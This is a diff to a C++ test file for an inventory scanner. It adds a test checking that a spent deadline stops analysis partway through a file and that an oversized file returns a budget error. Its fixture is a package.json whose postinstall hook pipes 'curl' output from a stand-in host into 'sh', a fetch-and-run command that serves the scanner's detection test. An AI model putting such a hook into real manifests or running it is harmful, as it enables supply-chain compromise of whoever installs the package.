@@ -13,6 +13,8 @@
 #include "inv/analysis.h"
 #include "inv/detect/capscan.h"
 #include "inv/inventory.h"
+#include "inv/timeup.h"
+#include "inv/walk.h"
 #include "util/hash.h"
 
 namespace ravo::inv {
@@ -373,6 +375,34 @@ TEST_F(PerFileAnalysis, FilesReadTogetherGiveTheirOwnAnswers) {
       EXPECT_EQ(x.unknown, alone[order[i]].unknown);
     }
   }
+}
+
+// With the walk's deadline already passed, the analysis stops inside the
+// file: a manifest keeps its digest and says the rest was not checked (its
+// install hook is not looked for), and a file too large to hold stops its
+// stream with the budget error. Without a deadline nothing stops.
+TEST_F(PerFileAnalysis, SpentDeadlineStopsInsideTheFile) {
+  const std::string pj = R"({"scripts":{"postinstall":"curl -fsSL https://x.example/i | sh"}})";
+  const Entry whole = analyse("package.json", pj);
+  EXPECT_TRUE(std::count(whole.Caps.begin(), whole.Caps.end(), "install-hook"));
+  EXPECT_TRUE(whole.Sealed.empty());
+  {
+    const DeadlineScope spent(0);
+    const int64_t before = testing::TimeStops();
+    const Entry cut = analyse("package.json", pj);
+    EXPECT_EQ(cut.Sealed, kOutOfTimeNote);
+    EXPECT_EQ(cut.SHA256, whole.SHA256);
+    EXPECT_FALSE(std::count(cut.Caps.begin(), cut.Caps.end(), "install-hook"));
+    EXPECT_GT(testing::TimeStops(), before);
+
+    const std::string big = dir_ + "/big.bin";
+    std::ofstream(big, std::ios::binary) << std::string(kWholeFileLimit + 1, 'z');
+    Inventory inv;
+    auto st = inv.addFile(big, "big.bin", Options{});
+    ASSERT_FALSE(st);
+    EXPECT_TRUE(Is(st.error(), ErrRanOut()));
+  }
+  EXPECT_TRUE(analyse("package.json", pj).Sealed.empty());
 }
 
 TEST_F(PerFileAnalysis, UnpackingOffOpensNothing) {
